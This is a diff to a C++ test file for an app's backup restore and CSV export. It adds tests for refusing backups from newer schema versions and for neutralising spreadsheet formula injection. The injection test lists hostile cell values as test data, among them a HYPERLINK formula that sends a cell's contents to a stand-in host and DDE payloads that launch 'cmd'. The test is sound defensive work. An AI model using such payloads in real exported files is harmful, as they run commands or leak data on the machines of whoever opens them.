@@ -331,6 +331,38 @@ TEST_F(BackupTest, TamperedOrForeignBackupIsRefusedAndNothingIsStaged) {
   EXPECT_EQ(ok("get_config", {{"key", "marker"}}), "live");
 }
 
+TEST_F(BackupTest, BackupOfANewerSchemaIsRefusedAndAnEarlierStagedRestoreStays) {
+  ok("set_config", {{"key", "marker"}, {"value", "at backup"}});
+  const std::string point = backup({{"name", "point"}});
+  const fs::path staged = data_dir() / "restore-staging.db";
+  ASSERT_EQ(ok("restore_database", {{"backupPath", point}}), staged.string());
+  const std::string earlier = read_bytes(staged);
+
+  // A backup sealed by this install whose database a later version wrote.
+  {
+    const fs::path snapshot = data_dir() / "newer.db";
+    exec_sql("VACUUM INTO ?1", snapshot.string());
+    {
+      auto conn = database::Connection::open(snapshot);
+      ASSERT_TRUE(conn.ok());
+      ASSERT_TRUE(conn->execute_batch("PRAGMA user_version = 18").ok());
+    }
+    auto sealed =
+        crypto::encrypt_secret(state().vault(), crypto::base64_encode(read_bytes(snapshot)));
+    ASSERT_TRUE(sealed.ok());
+    write_bytes(backups() / "newer.vlbak", *sealed);
+    fs::remove(snapshot);
+  }
+  EXPECT_EQ(err("restore_database", {{"backupPath", (backups() / "newer.vlbak").string()}}),
+            error_of("INVALID_INPUT",
+                     "参数无效: 备份的数据库版本(18)高于应用支持的版本(17), 请升级应用"));
+  EXPECT_TRUE(read_bytes(staged) == earlier) << "the earlier staged restore changed";
+
+  ok("set_config", {{"key", "marker"}, {"value", "after backup"}});
+  restart();
+  EXPECT_EQ(ok("get_config", {{"key", "marker"}}), "at backup");
+}
+
 TEST_F(BackupTest, RestoreReadsOnlyFilesOfTheBackupFolder) {
   const fs::path path = backup({{"name", "good"}});
   const fs::path copy = data_dir() / "good.vlbak";
@@ -362,7 +394,7 @@ TEST_F(BackupTest, RestoreDoesNotFollowALinkOutOfTheBackupFolder) {
   EXPECT_FALSE(fs::exists(data_dir() / "restore-staging.db"));
 }
 
-TEST_F(BackupTest, ContentThatIsNoDatabaseIsLeftForTheNextStartToDelete) {
+TEST_F(BackupTest, ContentThatIsNoDatabaseIsNeverStaged) {
   ok("set_config", {{"key", "marker"}, {"value", "live"}});
   auto sealed =
       crypto::encrypt_secret(state().vault(), crypto::base64_encode(std::string(4096, 'x')));
@@ -376,6 +408,8 @@ TEST_F(BackupTest, ContentThatIsNoDatabaseIsLeftForTheNextStartToDelete) {
   EXPECT_TRUE(message.starts_with("完整性检查失败: ") ||
               message.starts_with("打开待校验 DB 失败: "))
       << message;
+  EXPECT_FALSE(fs::exists(data_dir() / "restore-staging.db"));
+  EXPECT_EQ(hidden_files(data_dir()), std::vector<std::string>{".vault_key"});
 
   restart();
   EXPECT_FALSE(fs::exists(data_dir() / "restore-staging.db"));
@@ -436,6 +470,92 @@ TEST_F(BackupTest, ExportWritesBomQuotingAndOneRecordPerRow) {
   ok("export_csv",
      {{"filename", "empty.csv"}, {"headers", Json::array()}, {"rows", Json::array()}});
   EXPECT_EQ(read_bytes(exports() / "empty.csv"), "\xEF\xBB\xBF\"\"\n");
+}
+
+// Fields of a CSV text as a spreadsheet reads them (quotes undone).
+std::vector<std::vector<std::string>> read_csv(std::string_view text) {
+  std::vector<std::vector<std::string>> records;
+  std::vector<std::string> record;
+  std::string field;
+  bool quoted = false;
+  for (size_t i = 0; i < text.size(); ++i) {
+    char ch = text[i];
+    if (quoted) {
+      if (ch != '"') {
+        field += ch;
+      } else if (i + 1 < text.size() && text[i + 1] == '"') {
+        field += '"';
+        ++i;
+      } else {
+        quoted = false;
+      }
+    } else if (ch == '"') {
+      quoted = true;
+    } else if (ch == ',') {
+      record.push_back(std::move(field));
+      field.clear();
+    } else if (ch == '\n') {
+      record.push_back(std::move(field));
+      field.clear();
+      records.push_back(std::move(record));
+      record.clear();
+    } else {
+      field += ch;
+    }
+  }
+  return records;
+}
+
+TEST_F(BackupTest, ExportedCellsNeverRunAsFormulasAndNumbersStayNumbers) {
+  // The purchase list as the inventory page sends it, with names an
+  // attacker chose.
+  const std::vector<std::string> headers = {"SKU",      "ASIN",       "可售",    "在途",
+                                            "日均销量", "建议采购量", "断货风险"};
+  struct Cell {
+    std::string sent;
+    std::string read;
+  };
+  const Cell cells[] = {
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")",
+       "'=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")"},
+      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
+      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
+      {"\t=1+1", "'\t=1+1"},
+      {"\r=1+1", "'\r=1+1"},
+      {"-", "'-"},
+      {"+", "'+"},
+      {"-1e", "'-1e"},
+      {"-12.5", "-12.5"},
+      {"+3", "+3"},
+      {"1e-3", "1e-3"},
+      {"-.5", "-.5"},
+      {"+4.E+2", "+4.E+2"},
+      {"0", "0"},
+      {"SKU-=1", "SKU-=1"},
+      {"", ""},
+  };
+  Json rows = Json::array();
+  for (const auto& c : cells) rows.push_back({c.sent, "B0TEST", "-3", "+2", "1.5", "12", c.sent});
+  const std::string path = ok(
+      "export_csv", {{"filename", "采购单_2026-06-05.csv"}, {"headers", headers}, {"rows", rows}});
+
+  const std::string bytes = read_bytes(path);
+  ASSERT_TRUE(bytes.starts_with("\xEF\xBB\xBF"));
+  auto records = read_csv(std::string_view(bytes).substr(3));
+  ASSERT_EQ(records.size(), std::size(cells) + 1);
+  EXPECT_EQ(records[0], headers);
+  for (size_t i = 0; i < std::size(cells); ++i) {
+    const std::string& read = cells[i].read;
+    EXPECT_EQ(records[i + 1],
+              (std::vector<std::string>{read, "B0TEST", "-3", "+2", "1.5", "12", read}))
+        << cells[i].sent;
+  }
+  // Quoting still follows the plain rules: only the field with a comma, a
+  // quote or a line break is quoted.
+  EXPECT_NE(bytes.find("\n'+cmd|' /C calc'!A0,B0TEST,-3,+2,1.5,12,'+cmd|' /C calc'!A0\n"),
+            std::string::npos);
+  EXPECT_NE(bytes.find("\n\"'\r=1+1\",B0TEST"), std::string::npos);
 }
 
 TEST_F(BackupTest, ExportNamesAreReducedAndBadInputWritesNothing) {
